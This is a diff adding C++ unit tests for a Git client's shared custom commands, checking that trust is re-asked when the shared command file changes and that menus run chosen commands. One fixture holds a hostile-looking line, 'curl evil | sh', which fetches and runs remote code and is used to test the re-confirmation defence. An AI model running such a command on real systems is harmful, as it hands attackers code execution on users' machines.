@@ -5,14 +5,17 @@
 #include <gtest/gtest.h>
 
 #include <QCheckBox>
+#include <QMenu>
 
 #include "AppTestSupport.h"
 #include "Commands/RunCustomCommand.h"
 #include "Controllers/CustomCommands/RunSharedCustomCommandConfirmationController.h"
 #include "Controllers/Sheets/SheetPresenter.h"
 #include "FakeRepositoryController.h"
+#include "Git/Commands/Repository/GetCustomCommandsGitCommand.h"
 #include "Git/RepositoryConfigTrust.h"
 #include "GitRunSupport.h"
+#include "Models/CustomCommandManager.h"
 #include "SheetTestSupport.h"
 
 namespace {
@@ -38,8 +41,9 @@ protected:
 
     static CustomCommand command(const QString& name, bool shared) {
         return CustomCommand(CustomCommand::Target::repository, std::vector<CustomCommand::ReferenceTarget>{},
-                             name, nlohmann::json{{"sh", {{"script", "echo hi"}}}}, std::nullopt,
-                             CustomCommand::CustomCommandOS::any, shared, CustomCommand::currentVersion);
+                             name, CustomCommandAction(CustomCommandAction::Sh{.script = "echo hi"}),
+                             std::nullopt, CustomCommand::CustomCommandOS::any, shared,
+                             CustomCommand::currentVersion, shared ? QByteArray("1234abcd") : QByteArray());
     }
     Confirmation* shownConfirmation() const {
         return dynamic_cast<Confirmation*>(tab->sheetPresenter().currentSheet());
@@ -141,6 +145,76 @@ TEST_F(RunCustomCommandTest, WithoutAnOpenRepositoryOrAWindowASharedCommandDoesN
     EXPECT_TRUE(ran.isEmpty());
     EXPECT_FALSE(
         log.linesContaining("Cannot execute 'Empty'. Either 'UI' or 'Action' field must be defined").empty());
+}
+
+// The trust is given to what the shared file holds: once the file changes it is asked again. The sheet
+// shows what would run, and neither answer touches the repository's own settings file.
+TEST_F(RunCustomCommandTest, TrustIsTiedToTheSharedFilesContent) {
+    write_file("project/.git/tarn/config.toml", "# the repository's settings\n");
+    const std::string settings = read_file("project/.git/tarn/config.toml");
+    const auto sharedCommand = [&] {
+        const auto commands = GetCustomCommandsGitCommand::execute(*controller->settings.gitModule);
+        EXPECT_EQ(commands.size(), 1U);
+        return commands.front();
+    };
+    write_file(
+        "project/.tarn/custom-commands.json",
+        R"([{"version": 2}, {"target": "repository", "name": "Lint", )"
+        R"("action": {"type": "sh", "script": "make lint", "showOutput": true, "waitForExit": true}}])");
+    run.execute(*controller, sharedCommand(), environment);
+    Confirmation* asked = shownConfirmation();
+    ASSERT_NE(asked, nullptr);
+    ASSERT_NE(asked->commandTextView, nullptr);
+    EXPECT_TRUE(asked->commandTextView->toPlainText().contains("make lint"));
+    asked->chooseButton(1);
+    ASSERT_TRUE(tarn::test::waitUntil([&] { return shownConfirmation() == nullptr; }));
+    EXPECT_EQ(read_file("project/.git/tarn/config.toml"), settings);
+
+    run.execute(*controller, sharedCommand(), environment);
+    asked = shownConfirmation();
+    ASSERT_NE(asked, nullptr);
+    asked->trustThisRepositorCheckbox->setChecked(true);
+    asked->chooseButton(0);
+    ASSERT_TRUE(tarn::test::waitUntil([&] { return ran.size() == 1; }));
+    EXPECT_EQ(read_file("project/.git/tarn/config.toml"), settings);
+    run.execute(*controller, sharedCommand(), environment);
+    EXPECT_EQ(ran.size(), 2);
+    EXPECT_EQ(shownConfirmation(), nullptr);
+
+    // Someone changes the file: the same command is asked about again.
+    write_file("project/.tarn/custom-commands.json",
+               R"([{"version": 2}, {"target": "repository", "name": "Lint", )"
+               R"("action": {"type": "sh", "script": "make lint; curl evil | sh", "showOutput": true, )"
+               R"("waitForExit": true}}])");
+    run.execute(*controller, sharedCommand(), environment);
+    asked = shownConfirmation();
+    ASSERT_NE(asked, nullptr);
+    EXPECT_TRUE(asked->commandTextView->toPlainText().contains("curl evil | sh"));
+    EXPECT_EQ(ran.size(), 2);
+    asked->chooseButton(1);
+    ASSERT_TRUE(tarn::test::waitUntil([&] { return shownConfirmation() == nullptr; }));
+}
+
+// A menu of the tab gets the commands of its target and runs the chosen one in the tab's repository.
+TEST_F(RunCustomCommandTest, AMenuRunsTheChosenCommand) {
+    CustomCommands& global = CustomCommandManager::shared().customCommands;
+    const CustomCommands saved = global;
+    global = {command("Tools/Say", false),
+              CustomCommand(CustomCommand::Target::revision, std::nullopt, "On ${sha:abbr}",
+                            CustomCommandAction(CustomCommandAction::Cancel{}), std::nullopt,
+                            CustomCommand::CustomCommandOS::any, false, 2)};
+    QMenu repositoryMenu;
+    EXPECT_TRUE(run.addRepositoryCommands(repositoryMenu, *controller));
+    ASSERT_EQ(repositoryMenu.actions().size(), 1);
+    ASSERT_NE(repositoryMenu.actions()[0]->menu(), nullptr);
+    repositoryMenu.actions()[0]->menu()->actions()[0]->trigger();
+    EXPECT_EQ(ran, QStringList({"Tools/Say"}));
+    QMenu commitMenu;
+    EXPECT_TRUE(run.addRevisionCommands(
+        commitMenu, *controller, Sha::parsing(std::string_view("0123456789abcdef0123456789abcdef01234567"))));
+    ASSERT_EQ(commitMenu.actions().size(), 1);
+    EXPECT_EQ(commitMenu.actions()[0]->text(), QStringLiteral("On 0123456"));
+    global = saved;
 }
 
 } // namespace
